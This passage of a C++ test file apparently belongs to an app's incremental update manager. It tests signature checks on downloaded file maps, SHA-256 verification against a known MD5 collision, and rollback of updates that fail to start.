        servedPackage = readFile(archive).value_or("");

        bool listed = false;
        std::optional<GeneralError> listError;
        manager.updateFileList(server.url("/map"), [&](int64_t, int64_t, std::optional<GeneralError> error) {
            listError = error;
            listed = true;
        });
        ASSERT_TRUE(mainqueue::runUntil([&] { return listed; }, 20s));
        ASSERT_EQ(listError, std::nullopt);

        bool done = false;
        std::optional<GeneralError> error;
        manager.updateMissingFiles(server.url("/update"), nullptr, nullptr, [&](std::optional<GeneralError> result) {
            error = result;
            done = true;
        });
        ASSERT_TRUE(mainqueue::runUntil([&] { return done; }, 20s));
        EXPECT_EQ(error, testCase.error);
        if (!testCase.error) {
            EXPECT_EQ(stored(*updated, "index.html"), index);
            EXPECT_EQ(stored(*updated, "js/app.js"), app);
            // The map written by the install is the downloaded one, not the package's copy.
            EXPECT_EQ(stored(*updated, "ovk-filemap.json"), servedMap);
            // __MACOSX entries are not listed in the map, so neither they nor their directory
            // reach storage.
            EXPECT_FALSE(updated->urlForItem("__MACOSX/js/._app.js"));
            EXPECT_FALSE(updated->directoryExists("__MACOSX"));
            EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), 5);
        } else {
            // A failed check installs nothing, not even index.html, whose entry was correct.
            EXPECT_EQ(stored(*updated, "index.html"), std::nullopt);
            EXPECT_EQ(stored(*updated, "js/app.js"), std::nullopt);
            EXPECT_EQ(stored(*updated, "ovk-filemap.json"), std::nullopt);
            EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), shippedStamp);
        }
    }
}

// Two hex digits per byte, parsed by stoi in base 16. A trailing odd digit is dropped, and a pair
// that does not start with a hex digit throws std::invalid_argument.
std::string hexDecode(std::string_view hex) {
    std::string bytes;
    for (std::size_t i = 0; i + 1 < hex.size(); i += 2) {
        bytes += static_cast<char>(std::stoi(std::string(hex.substr(i, 2)), nullptr, 16));
    }
    return bytes;
}

// An Ed25519 key pair, its secret key in a file as the update server reads it.
struct SigningKeyPair {
    // sodium_init must succeed before crypto_sign_keypair; it returns 1 when already initialised,
    // hence >= 0. The secret key is written as one line of Base64, and the public key stays in
    // memory for the manager's configuration.
    explicit SigningKeyPair(const fs::path& secretFile) : secretKeyFile(secretFile) {
        EXPECT_GE(sodium_init(), 0);
        std::array<unsigned char, crypto_sign_SECRETKEYBYTES> secret{};
        crypto_sign_keypair(publicKey.data(), secret.data());
        std::ofstream(secretFile) << base64Encode(
                                         std::string_view(reinterpret_cast<const char*>(secret.data()), secret.size()))
                                  << "\n";
    }
    PublicKey publicKey{};
    fs::path secretKeyFile;
};

TEST_F(IncrementalUpdateTest, SignedMapsAreTakenOnlyWithTheirValidSignature) {
    const SigningKeyPair vendor(directory.path() / "vendor.key");
    const SigningKeyPair other(directory.path() / "other.key");
    // Set before manager() first runs, because the key goes into the configuration only when the
    // manager is built.
    contentSigningKey = vendor.publicKey;
    test::LogCapture log;

    // A map whose signature is missing, or made with another key, or not a signature at all, is
    // refused before anything is recorded.
    struct Refusal {
        const char* label;
        std::vector<std::string> serverArguments;
        GeneralError error;
    } refusals[] = {
        {"no signature served", {}, GeneralError::httpStatusError},
        {"signed with another key", {"--signing-key", other.secretKeyFile.string()}, GeneralError::io},
    };
    for (const auto& refusal : refusals) {
        SCOPED_TRACE(refusal.label);
        // With no signing key the server has no signature to serve, and the missing signature
        // arrives as httpStatusError; a signature made with the other key is refused as io.
        test::ReferenceUpdateServer server(webapp, 7, refusal.serverArguments);
        auto list = updateFileList(server.url("/ovk-filemap.json"));
        EXPECT_EQ(list.error, refusal.error);
        EXPECT_EQ(list.timestamp, 0);
        EXPECT_EQ(list.size, 0);
        EXPECT_FALSE(fs::exists(updateStorage / "ovk-filemap.json"));
        EXPECT_FALSE(fs::exists(updateStorage / "missingFilesList.json"));
        EXPECT_EQ(settings.integerValue(settings::kLatestTimeStamp), 0);
    }
    EXPECT_TRUE(log.contains("E | Error during filelist update: the file map's signature is refused"));
    // After both refusals the temporary directory is empty, so downloaded maps are not left
    // behind.
    EXPECT_TRUE(fs::is_empty(temporary));

    // A signature file holding plain text is refused as io, and the latest stamp is not recorded.
    test::LoopbackServer forged(test::Security::tls);
    forged.handle("/ovk-filemap.json", [&](SoupServerMessage* message, const std::string&) {
        test::answer(message, 200, R"({"ts":9,"files":[]})", "application/json");
    });
    forged.handle("/ovk-filemap.json.sig", [&](SoupServerMessage* message, const std::string&) {
        test::answer(message, 200, "not a signature", "text/plain");
    });
    EXPECT_EQ(updateFileList(forged.url("/ovk-filemap.json")).error, GeneralError::io);
    EXPECT_EQ(settings.integerValue(settings::kLatestTimeStamp), 0);

    // Signed by the vendor: checked, recorded and installed as always, with the SHA-256 of every
    // file carried into the missing list.
    test::ReferenceUpdateServer server(webapp, 7, {"--signing-key", vendor.secretKeyFile.string()});
    auto list = updateFileList(server.url("/ovk-filemap.json"));
    ASSERT_EQ(list.error, std::nullopt);
    EXPECT_EQ(list.timestamp, 7);
    EXPECT_EQ(list.size, 7 + 5);
    auto missing = parseFileMap(readFile(updateStorage / "missingFilesList.json").value_or(""), DuplicatePaths::reject);
    ASSERT_TRUE(missing);
    // Each entry in the missing list carries a 64-character SHA-256, the hexadecimal length of a
    // 32-byte digest.
    for (const auto& file : missing->entries()) EXPECT_EQ(file.sha256.size(), 64u) << file.path;
    EXPECT_EQ(updateMissingFiles(server.url("/update")).error, std::nullopt);
    EXPECT_EQ(installer->installs.size(), 1u);
}

TEST_F(IncrementalUpdateTest, AFileWithTheMapsMD5ButAnotherSHA256IsNotInstalled) {
    // Two different 128-byte blocks with one MD5 (Wang and Yu's collision): the MD5 alone cannot
    // tell them apart, the SHA-256 of the map does.
    const std::string first = hexDecode(
        "d131dd02c5e6eec4693d9a0698aff95c2fcab58712467eab4004583eb8fb7f8955ad340609f4b30283e488832571415a085125e8f7cd"
        "c99fd91dbdf280373c5bd8823e3156348f5bae6dacd436c919c6dd53e2b487da03fd02396306d248cda0e99f33420f577ee8ce54b67080"
        "a80d1ec69821bcb6a8839396f9652b6ff72a70");
    std::string second = first;
    // The second block is the first with the top bit flipped at six positions; the assertions
    // below confirm they differ yet share hashedKey.
    for (const std::size_t position : {19, 45, 59, 83, 109, 123})
        second[position] = static_cast<char>(second[position] ^ 0x80);
    ASSERT_NE(first, second);
    ASSERT_EQ(hashedKey(first), hashedKey(second));

    write(webapp / "b.js", first);
    test::ReferenceUpdateServer server(webapp, 7, {"--sha256"});
    // The map is fetched while b.js holds the first block, so its digests describe that block.
    ASSERT_EQ(updateFileList(server.url("/ovk-filemap.json")).error, std::nullopt);
    // The server's file changes after the check into the other block.
    write(webapp / "b.js", second);
    test::LogCapture log;
    auto result = updateMissingFiles(server.url("/update"));
    EXPECT_EQ(result.error, GeneralError::io);
    EXPECT_TRUE(installer->installs.empty());
    EXPECT_TRUE(log.contains("the SHA-256 of b.js does not match the file map"));

    // The block the map names goes through.
    write(webapp / "b.js", first);
    EXPECT_EQ(updateMissingFiles(server.url("/update")).error, std::nullopt);
    EXPECT_EQ(installer->installs.size(), 1u);
}

// After an install the next starts run on probation: a version whose page does not start twice in
// a row (no start-up signal in time, or its web process ends) is taken back, and the same map is
// not installed again; a version whose page starts is confirmed and its predecessor dropped.
TEST(UpdateProbation, AVersionThatDoesNotStartTwiceIsTakenBackAndOneThatStartsIsKept) {
    test::TemporaryDirectory directory;
    const auto updateStorage = directory.path() / "Update Storage";
    auto updated = test::makeUpdatedBundle(updateStorage);
    auto shipped = test::makeApplicationBundle(directory.path() / "bundle", {{"index.html", "old"}});
    ASSERT_TRUE(updated && shipped);
    const auto webapp = directory.path() / "server-webapp";
    fs::create_directories(webapp);
    std::ofstream(webapp / "index.html") << "new";
    FileTransfer::Options options;
    options.extraCertificateAuthorityFile = test::TestCertificates::shared().authorityFile;
    options.temporaryDirectory = directory.path() / "tmp";
    FileTransfer transfer(options);
    DeviceStorageManager settings{directory.path() / "settings.json"};
    settings.setString(settings::kVersionNumber, "2.1");
    // Each call builds a new manager on the same storage and settings and so stands for one
    // application start. Probation defaults to 60 seconds, so only the starts given 50ms can run
    // out of time.
    auto start = [&](std::chrono::milliseconds probation = 60s) {
        IncrementalUpdateManager::Configuration configuration{
            updateStorage,
            directory.path() / "tmp",
            &settings,
            "2.1",
            std::make_shared<UpdatedBundleInstaller>(updated, shipped),
            &transfer,
            10ms};
        configuration.startUpProbation = probation;
        return std::make_unique<IncrementalUpdateManager>(std::move(configuration));
    };
    // Reports "shipped" when the updated bundle has no readable index.html, meaning the shipped
    // bundle's page is in use.
    auto served = [&]() -> std::string {
        auto url = updated->urlForItem("index.html");
        if (!url) return "shipped";
        auto bytes = updated->contents(*url);
        return bytes ? bytes.value() : "shipped";
    };
    // Runs both steps against the server at url and returns the size the file list reported
    // missing.
    auto update = [&](IncrementalUpdateManager& manager, const std::string& url) {
        int64_t size = -1;
        bool listed = false;
        manager.updateFileList(url + "/ovk-filemap.json",
                               [&](int64_t, int64_t missing, std::optional<GeneralError> error) {
                                   EXPECT_EQ(error, std::nullopt);
                                   size = missing;
                                   listed = true;
                               });
        EXPECT_TRUE(mainqueue::runUntil([&] { return listed; }, 20s));
        bool done = false;
        manager.updateMissingFiles(url + "/update", nullptr, nullptr, [&](std::optional<GeneralError> error) {
            EXPECT_EQ(error, std::nullopt);
            done = true;
        });
        EXPECT_TRUE(mainqueue::runUntil([&] { return done; }, 20s));
        return size;
    };
    int reloads = 0;
    auto reloadToken = NotificationCenter::shared().addObserver(kWebApplicationShouldReloadNotification,
                                                                [&](const Notification&) { ++reloads; });
    test::LogCapture log;
    std::optional<int64_t> shippedStamp;

    {
        test::ReferenceUpdateServer server(webapp, 7);
        auto manager = start();
        shippedStamp = settings.integerValue(settings::kCurrentTimeStamp);
        ASSERT_TRUE(shippedStamp);
        // The first start, with nothing installed yet, is not on probation.
        EXPECT_FALSE(manager->isOnProbation());
        EXPECT_GT(update(*manager, server.url("")), 0);
        EXPECT_EQ(served(), "new");
    }
    // First start of the new version: its page never signals.
    {
        // A 50ms probation with no start-up signal: this first failed start only logs, and the new
        // version stays.
        auto manager = start(50ms);
        EXPECT_TRUE(manager->isOnProbation());
        EXPECT_TRUE(mainqueue::runUntil([&] { return log.contains("gave no start-up signal"); }, 5s));
        EXPECT_EQ(served(), "new") << "one failed start is not enough";
        EXPECT_EQ(reloads, 0);
    }
    // Second start: its web process ends before the signal. The previous version is back at once,
    // the page loads again, and the stamp is the shipped one again.
    {
        auto manager = start();
        EXPECT_TRUE(manager->isOnProbation());
        // The web process ending is a second failed start in a row, so the restore happens during
        // the post, as the checks right after it show.
        NotificationCenter::shared().post(kWebProcessDidTerminateNotification);
        EXPECT_EQ(served(), "shipped");
        EXPECT_EQ(reloads, 1);
        EXPECT_FALSE(manager->isOnProbation());
        EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), shippedStamp);
        EXPECT_TRUE(log.contains("its previous version is restored"));

        // The missing list made for the withdrawn map is not fetched again.
        test::ReferenceUpdateServer server(webapp, 7);
        bool done = false;
        manager->updateMissingFiles(server.url("/update"), nullptr, nullptr, [&](std::optional<GeneralError> error) {
            EXPECT_EQ(error, std::nullopt);
            done = true;
        });
        EXPECT_TRUE(mainqueue::runUntil([&] { return done; }, 20s));
        EXPECT_EQ(served(), "shipped");
        // The same map again: nothing is missing and nothing is installed.
        EXPECT_EQ(update(*manager, server.url("")), 0);
        EXPECT_EQ(served(), "shipped");
    }
    {
        // After the restore, later starts are not on probation.
        auto manager = start();
        EXPECT_FALSE(manager->isOnProbation());
    }

    // A newer map is installed; its page starts and the version is confirmed.
    std::ofstream(webapp / "index.html") << "newer";
    {
        test::ReferenceUpdateServer server(webapp, 8);
        auto manager = start();
        EXPECT_GT(update(*manager, server.url("")), 0);
        EXPECT_EQ(served(), "newer");
    }
    {
        auto manager = start(50ms);
        EXPECT_TRUE(manager->isOnProbation());
        // The initialisation signal confirms the version: the bundle keeps no start count and no
        // bytes of the previous generation.
        NotificationCenter::shared().post(kWebViewDidCompleteInitialization);
        EXPECT_FALSE(manager->isOnProbation());
        EXPECT_EQ(updated->startsOnProbation(), std::nullopt);
        EXPECT_EQ(updated->previousGenerationBytes(), 0);
        // The time limit passing later changes nothing.
        mainqueue::runUntil([] { return false; }, 200ms);
        NotificationCenter::shared().post(kWebProcessDidTerminateNotification);
    }
    {
        auto manager = start();
        EXPECT_FALSE(manager->isOnProbation());
        EXPECT_EQ(served(), "newer");
    }

    // Two starts that ended before the time limit (quit or killed) count as failed as well: the
    // third start restores before the page loads.
    std::ofstream(webapp / "index.html") << "newest";
    {
        test::ReferenceUpdateServer server(webapp, 9);
        auto manager = start();
        update(*manager, server.url(""));
    }
    // Each manager is destroyed at once, so both starts end before the 60-second limit; after the
    // two of them, the third start restores "newer" and its stamp 8.
    start().reset();
    start().reset();
    EXPECT_EQ(served(), "newest");
    auto manager = start();
    EXPECT_FALSE(manager->isOnProbation());
    EXPECT_EQ(served(), "newer");
    EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), 8);
}

TEST_F(IncrementalUpdateTest, AChangedApplicationVersionEmptiesTheUpdatedBundle) {
    // The recording installer reports an installed map with stamp 50, which becomes the current
    // stamp when the version is unchanged.
    installer->installed = R"({"ts":50,"files":[]})";
    manager();
    EXPECT_EQ(installer->removals, 0);
    EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), 50);
    m_manager.reset();

    // A stored version of 2.0 differs from the configured 2.1: the updated bundle is emptied once,
    // the stored version becomes 2.1, and the stamp falls back to the shipped map's 1.
    settings.setString(settings::kVersionNumber, "2.0");
    manager();
    EXPECT_EQ(installer->removals, 1);
    EXPECT_EQ(settings.stringValue(settings::kVersionNumber), "2.1");
    EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), 1);

    // Without any readable map the stamp is unknown.
    m_manager.reset();
    installer->shipped.reset();
    test::LogCapture log;
    manager();
    EXPECT_EQ(settings.stringValue(settings::kVersionNumber), "2.1");
    // With no readable map the manager logs the missing list instead of recording a stamp.
    EXPECT_TRUE(log.contains("Bundle filelist missing"));
}

}  // namespace
}  // namespace pp
